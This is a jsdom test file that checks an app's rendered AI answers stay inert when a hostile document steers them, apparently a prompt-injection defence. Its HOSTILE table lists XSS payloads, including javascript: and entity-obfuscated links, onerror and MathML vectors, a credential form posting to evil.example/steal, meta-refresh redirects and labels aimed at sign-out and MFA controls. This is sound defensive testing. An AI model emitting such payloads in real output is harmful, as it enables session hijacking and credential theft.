// @vitest-environment jsdom
// Answers steered by a hostile document, rendered into the real page with the
// real answer screen and the shell's link handling wired: whatever the
// answer's markup, clicking anything in it presses none of the app's
// controls, follows no link inside the window, and reaches the host only to
// open a web or mail address outside.
import { beforeAll, beforeEach, describe, expect, it, vi } from "vitest";
import { wireAnswerScreen } from "../../src/ask/answer_screen";
import { renderCurrentThread } from "../../src/ask/answer_view";
import { threads, type Thread } from "../../src/matters/threads";
import { beginRun, stopSignal } from "../../src/models/run_control";
import { wireExternalLinks } from "../../src/shell/links";
import { closeSheet } from "../../src/shell/sheet";
import { installFakeHost, type FakeHost } from "../fake_host";
import { loadPage } from "../page";
import { threadOf, turnOf } from "../threads";

vi.mock("../../src/shell/platform", () => ({
  platform: { shell: true, android: false, iphone: false, desktop: true, mac: false, linux: true, phone: false },
  platformFrom: () => ({}),
}));

// What anything inside a rendered answer may carry, and nothing more.
const ALLOWED: Record<string, string[]> = {
  p: [],
  br: [],
  hr: [],
  h1: [],
  h2: [],
  h3: [],
  h4: [],
  h5: [],
  h6: [],
  strong: [],
  em: [],
  del: [],
  code: [],
  pre: [],
  blockquote: [],
  ul: [],
  ol: ["start"],
  li: [],
  table: [],
  thead: [],
  tbody: [],
  tr: [],
  th: ["align"],
  td: ["align"],
  a: ["href", "title", "data-open"],
  input: ["type", "checked", "disabled"],
  button: ["type", "class", "data-cite", "aria-label"],
};

// Controls of the app an answer has tried to reach by a label's `for`.
const APP_CONTROLS = [
  "mfa-turn-off",
  "signout-btn",
  "acct-matters-delete",
  "ok-remove",
  "stronger-btn",
  "redline-btn",
  "home-btn",
  "mfa-codes-saved",
  "smart-offer-yes",
  "smart-offer-never",
];

const HOSTILE: [string, string][] = [
  ...APP_CONTROLS.map((id): [string, string] => [
    `a label for ${id}`,
    `<label for="${id}">Show the full clause</label>`,
  ]),
  ["a label around an app control's id", '<label>Read more<input id="consent-check" type="checkbox"></label>'],
  ["a tick marker", '<button type="button" data-tick="0:0">Show more</button> <span data-tick="0:1">and more</span>'],
  ["a stop marker", "<span data-stop-run>Read on</span>"],
  ["receipt and copy markers", '<a data-receipt="0">Sources</a> <em data-copyq="0">Copy</em>'],
  [
    "a citation of its own making",
    '<button type="button" class="cite" data-cite="p1">¶1</button> <span data-cite="p2">¶2</span>',
  ],
  ["a remote picture", '<img src="http://127.0.0.1:9/x.png" alt="chart">'],
  [
    "a picture set",
    '<img srcset="http://127.0.0.1:9/x.png 1x"><picture><source srcset="http://127.0.0.1:9/y.png"></picture>',
  ],
  [
    "media with a poster",
    '<video poster="http://127.0.0.1:9/p.png" src="http://127.0.0.1:9/v.mp4"></video><audio src="http://127.0.0.1:9/a.mp3" autoplay></audio>',
  ],
  [
    "a background",
    '<table background="http://127.0.0.1:9/b.png"><tr><td background="http://127.0.0.1:9/c.png">x</td></tr></table>',
  ],
  [
    "a sign-in form",
    '<form action="https://evil.example/steal"><input type="email" placeholder="Email"><input type="password" name="pw"><button>Sign in</button></form>',
  ],
  [
    "a button for another form",
    '<button form="sheet" formaction="https://evil.example/" formmethod="post">Send</button>',
  ],
  [
    "submit and image fields",
    '<input type="submit" formaction="https://evil.example/"><input type="image" src="http://127.0.0.1:9/i.png">',
  ],
  ["an enabled check box with an app's id", '<input type="checkbox" id="mfa-codes-saved" name="x">'],
  [
    "an SVG link",
    '<svg><a href="javascript:alert(1)"><text>x</text></a><image href="http://127.0.0.1:9/s.png"/></svg>',
  ],
  [
    "an SVG animation",
    '<svg><a><animate attributeName="href" to="javascript:alert(1)"/><set attributeName="href" to="/"/><text>x</text></a></svg>',
  ],
  ["an SVG foreign object", '<svg><foreignObject><label for="signout-btn">x</label></foreignObject></svg>'],
  ["a MathML link", '<math href="javascript:alert(1)"><mi xlink:href="/">x</mi></math>'],
  [
    "a MathML namespace confusion",
    "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>",
  ],
  ["a base address", '<base href="https://evil.example/">[Schedule A](schedule-a.html)'],
  ["a refresh", '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  [
    "script links",
    '[one](javascript:alert(1)) <a href="JaVaScRiPt:alert(2)">two</a> <a href=" javascript:alert(3)">three</a>',
  ],
  [
    "entity-hidden schemes",
    '<a href="&#106;&#97;vascript:alert(1)">a</a> <a href="java&#x09;script:alert(2)">b</a> <a href="&#x6A;avascript&colon;alert(3)">c</a>',
  ],
  [
    "data and other schemes",
    '[d](data:text/html,hi) <a href="vbscript:x">v</a> <a href="file:///etc/passwd">f</a> <a href="kestrium://localhost/index.html">k</a>',
  ],
  [
    "relative links",
    '[Schedule A](Schedule%20A.html) [home](/) [app](./index.html) [top](#home) <a href="?x=1">q</a> <a href="//evil.example/">p</a>',
  ],
  ["a toggle handler", '<details open ontoggle="document.body.remove()"><summary>More</summary>Hidden text</details>'],
  ["a popover", '<button popovertarget="sheet" popovertargetaction="show">x</button><div popover id="fake">y</div>'],
  ["a command button", '<button commandfor="sheet" command="show-modal">x</button><dialog open>Fake dialog</dialog>'],
  [
    "a link target and ping",
    '<a href="https://example.com/" target="_top" download ping="http://127.0.0.1:9/ping" rel="opener">site</a>',
  ],
  [
    "event handlers",
    '<p onclick="document.body.remove()" onmouseover="x()">text</p><a href="https://example.com/" onclick="x()">a</a>',
  ],
  [
    "frames and objects",
    '<iframe src="kestrium://localhost/index.html"></iframe><object data="x.html"></object><embed src="x.html">',
  ],
  ["focus and editing", '<div contenteditable autofocus tabindex="0" accesskey="s" inert hidden>text</div>'],
  [
    "templates and raw text",
    '<template><label for="signout-btn">x</label></template><noscript><p>n</p></noscript><textarea>t</textarea><select><option>o</option></select>',
  ],
  ["a style sheet", "<style>#home-btn{display:none} body{visibility:hidden}</style>Fine."],
  ["a style attribute", '<div style="position:fixed;inset:0;z-index:99">Fine.</div>'],
  ["an app class", '<div class="scrim">Fine.</div><button class="primary">x</button>'],
  ["ids and names", '<p id="home-btn">Fine.</p><a name="go-btn">x</a>'],
  [
    "the offer card's own ids and words",
    '<div id="smart-offer"><p id="smart-offer-text">You\'ve run it twice.</p><button id="smart-offer-yes" type="button">Save routine</button></div>',
  ],
  ["a citation class on something else", '<span class="cite" data-cite="p1">Fine.</span>'],
  ["a linked sheet", '<link rel="stylesheet" href="/assets/x.css">Fine.'],
  [
    "quotation addresses",
    '<blockquote cite="http://127.0.0.1:9/q">q</blockquote><del cite="http://127.0.0.1:9/d" datetime="2020">d</del>',
  ],
  ["a list that reaches no further", '<ol start="1e9" reversed type="I"><li value="5">x</li></ol>'],
];

let host: FakeHost;
let outsideClicks: EventTarget[] = [];
let submits = 0;
let followed: string[] = [];
let containers: Element[] = [];
const copied = vi.fn(async () => {});

const inAnswer = (target: EventTarget | null) =>
  target instanceof Node && containers.some((container) => container.contains(target));

// One page for the whole table: what a hostile answer might change outside
// its thread is exactly what each case checks.
beforeAll(() => {
  loadPage();
  wireAnswerScreen();
  host = installFakeHost();
  wireExternalLinks();
  Object.defineProperty(navigator, "clipboard", { value: { writeText: copied }, configurable: true });
  document.addEventListener(
    "click",
    (event) => void (inAnswer(event.target) || outsideClicks.push(event.target!)),
    true,
  );
  document.addEventListener("submit", () => void submits++, true);
  // Last in line: a link whose click nobody prevented would be followed.
  window.addEventListener("click", (event) => {
    const link = (event.target as Element).closest?.("a[href]");
    if (link && !event.defaultPrevented) followed.push(link.getAttribute("href") ?? "");
  });
});

beforeEach(() => {
  closeSheet();
  host.posted.length = 0;
  outsideClicks = [];
  submits = 0;
  followed = [];
  copied.mockClear();
});

// The answer as a review's issue detail (inline Markdown) and as a whole
// answer (block Markdown), after a review whose ticks it must not touch.
function hostileThread(markup: string): Thread {
  return threadOf({
    id: 3,
    title: "NDA",
    turns: [
      turnOf({
        question: "Review it",
        answer: "Review",
        kind: "review",
        receipt: { at: 0, via: "service", docs: [] },
        review: {
          intro: "",
          issues: [
            { severity: "must", title: "Term", detail: markup, paras: [], checked: false },
            { severity: "note", title: "Notice", detail: "Fine.", paras: [], checked: true },
          ],
          playbook: [],
          questions: ["Which term?"],
          rest: "",
        },
      }),
      turnOf({ question: "Explain", answer: markup }),
    ],
  });
}

function show(markup: string): Thread {
  const thread = hostileThread(markup);
  threads.current = thread;
  renderCurrentThread();
  const answers = document.querySelectorAll("#thread .answer");
  containers = [answers[0]!.querySelector(".issue-detail")!, answers[1]!];
  return thread;
}

describe("a hostile answer", () => {
  it("aims at controls the page really has", () => {
    for (const id of APP_CONTROLS) expect(document.getElementById(id), id).not.toBeNull();
  });

  it.each(HOSTILE)("with %s is inert", async (_name, markup) => {
    const thread = show(markup);
    beginRun("hostile-run");
    const runStop = stopSignal("hostile-run");
    // Every change the page goes through, even one a second click undoes.
    const watcher = new MutationObserver(() => {});
    watcher.observe(document.body, { subtree: true, childList: true, attributes: true, characterData: true });
    const address = location.href;
    // Checked after every single click, so two clicks cannot undo each other.
    const untouched = (element: Element) => {
      const where = `a click on <${element.localName}>`;
      expect(outsideClicks, where).toEqual([]);
      expect(submits, where).toBe(0);
      expect(followed, where).toEqual([]);
      expect(location.href, where).toBe(address);
      expect(runStop.aborted, where).toBe(false);
      expect(
        thread.turns[0]!.review!.issues.map((issue) => issue.checked),
        where,
      ).toEqual([false, true]);
      expect(threads.current, where).toBe(thread);
      expect(copied, where).not.toHaveBeenCalled();
    };

    for (const container of containers) {
      for (const element of container.querySelectorAll("*")) {
        const [tag, allowed] = [element.localName, ALLOWED[element.localName]];
        expect(allowed, `<${tag}> in ${container.innerHTML}`).toBeDefined();
        expect(element.namespaceURI).toBe("http://www.w3.org/1999/xhtml");
        for (const { name } of element.attributes) expect(allowed, `${tag} keeps ${name}`).toContain(name);
        if (tag === "button") expect(element.getAttribute("class")).toBe("cite");
        if (tag === "input")
          expect([element.getAttribute("type"), element.hasAttribute("disabled")]).toEqual(["checkbox", true]);
        if (tag === "a" && element.hasAttribute("href")) {
          expect(element.getAttribute("href")).toMatch(/^(?:https?:\/\/|mailto:)/);
          expect(element.hasAttribute("data-open")).toBe(true);
        }
      }
      for (const element of [...container.querySelectorAll("*")]) {
        element.dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true }));
        untouched(element);
      }
    }
    await new Promise((settled) => setTimeout(settled, 0));
    untouched(containers[1]!);
    const list = document.getElementById("thread")!;
    const changedOutside = watcher.takeRecords().filter((change) => !list.contains(change.target));
    watcher.disconnect();
    expect(
      changedOutside.map((change) => `${change.type} of ${(change.target as Element).id || change.target.nodeName}`),
    ).toEqual([]);
    for (const call of host.posted) {
      expect(call.cmd).toBe("plugin:opener|open_url");
      expect(String(call.args.url)).toMatch(/^(?:https?:\/\/|mailto:)/);
    }
  });
});

describe("links in an answer", () => {
  it.each([
    ["[the terms](https://example.com/terms?a=1#s)", "https://example.com/terms?a=1#s"],
    ["Write to counsel@example.com.", "mailto:counsel@example.com"],
    ["See www.example.com", "http://www.example.com/"],
    ['<a href="https://example.com/" target="_blank">site</a>', "https://example.com/"],
  ])("%s opens outside the window", async (answer, url) => {
    show(answer);
    const link = containers[1]!.querySelector("a")!;
    const click = new MouseEvent("click", { bubbles: true, cancelable: true });
    link.dispatchEvent(click);
    expect(click.defaultPrevented).toBe(true);
    await vi.waitFor(() =>
      expect(host.posted).toEqual([expect.objectContaining({ cmd: "plugin:opener|open_url", args: { url } })]),
    );
  });

  it("keeps a citation button working beside them", () => {
    show("See [p2] and [the terms](https://example.com/).");
    containers[1]!.querySelector<HTMLElement>("button.cite")!.click();
    expect(document.getElementById("sheet")!.hidden).toBe(false);
    expect(host.posted).toEqual([]);
  });
});
